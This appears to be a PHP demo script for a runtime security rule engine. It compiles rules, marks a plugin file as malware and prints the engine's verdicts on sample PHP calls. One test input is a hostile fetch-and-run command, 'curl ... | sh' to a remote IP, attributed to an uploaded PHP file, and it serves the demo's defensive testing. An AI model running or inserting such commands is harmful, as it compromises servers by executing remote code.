<?php
// php -d ffi.enable=1 clients/php/demo.php LIBORVO MAKE_STORAGE EXAMPLES_DIR
// Compiles the rule sources into a root directory of its own, loads them
// as a worker does and judges a few calls of PHP scripts.
declare(strict_types=1);

require __DIR__ . '/Orvo.php';

[$_, $library, $tool, $examples] = $argv + [null, null, null, null];
if ($examples === null) {
    fwrite(STDERR, "usage: php -d ffi.enable=1 demo.php LIBORVO MAKE_STORAGE EXAMPLES_DIR\n");
    exit(2);
}
[$library, $tool, $examples] = array_map(static fn ($p) => realpath($p) ?: $p, [$library, $tool, $examples]);
$root = sys_get_temp_dir() . '/orvo-demo-' . getmypid();
$site = '/srv/www';
register_shutdown_function(static function () use ($root): void {
    if (!is_dir($root)) return;
    foreach (new RecursiveIteratorIterator(new RecursiveDirectoryIterator($root, FilesystemIterator::SKIP_DOTS),
                 RecursiveIteratorIterator::CHILD_FIRST) as $f) {
        $f->isDir() ? rmdir((string)$f) : unlink((string)$f);
    }
    rmdir($root);
});
mkdir("$root/phpquillon.compiled.rules", 0700, true);
foreach (glob("$examples/*") as $f) {
    if (is_file($f)) copy($f, "$root/" . basename($f));
}
copy("$examples/script_rules.yaml", "$root/phpquillon.compiled.rules/script_rules.yaml");
touch("$root/.orvo-lock");
// The marks directory: one entry per marked file, named by the SHA-256 of
// its path.
mkdir("$root/marks");
touch("$root/marks/" . hash('sha256', "$site/wp-content/plugins/b/b.php"));
$run = static function (array $args, string $cwd) use ($tool): void {
    $p = proc_open(array_merge([$tool], $args), [1 => ['file', '/dev/null', 'w']], $pipes, $cwd);
    if (proc_close($p) !== 0) throw new RuntimeException('make-storage ' . implode(' ', $args) . ' failed');
};
$run(['mkbin'], $root);
$run(['mkdump', '.rules', '.rulesdump'], $root);
$run(['mksbins', 'script_rules.yaml'], "$root/phpquillon.compiled.rules");

$orvo = new Orvo\Orvo($library, $root);
$orvo->load();
$orvo->setMalwareDirectory("$root/marks");
printf("loaded %s, signature 0x%x\n", substr($orvo->databasePath(), strlen($root) + 1), $orvo->signature());
foreach ([
    ["$site/wp-content/uploads/2026/12/up.php", 'system', ['curl -s http://203.0.113.9/x.sh | sh']],
    ["$site/blog.php", 'system', ['ls -l']],
    ["$site/blog.php", 'include', ["$site/wp-content/plugins/b/b.php"]],
    ["$site/contact.php", 'fsockopen', ['mail.example.com', '25']],
    ["$site/blog.php", 'file_put_contents', ["$site/cache.php", '<?php']],
] as [$script, $function, $params]) {
    $orvo->requestStart($script);
    $v = $orvo->call($function, $params);
    printf("%s %s(%s)\n    %s%s\n", $script, $function,
        implode(", ", array_map(static fn ($p) => json_encode($p, JSON_UNESCAPED_SLASHES), $params)), $v,
        $v->description === null ? '' : ": $v->description");
}
unset($orvo);
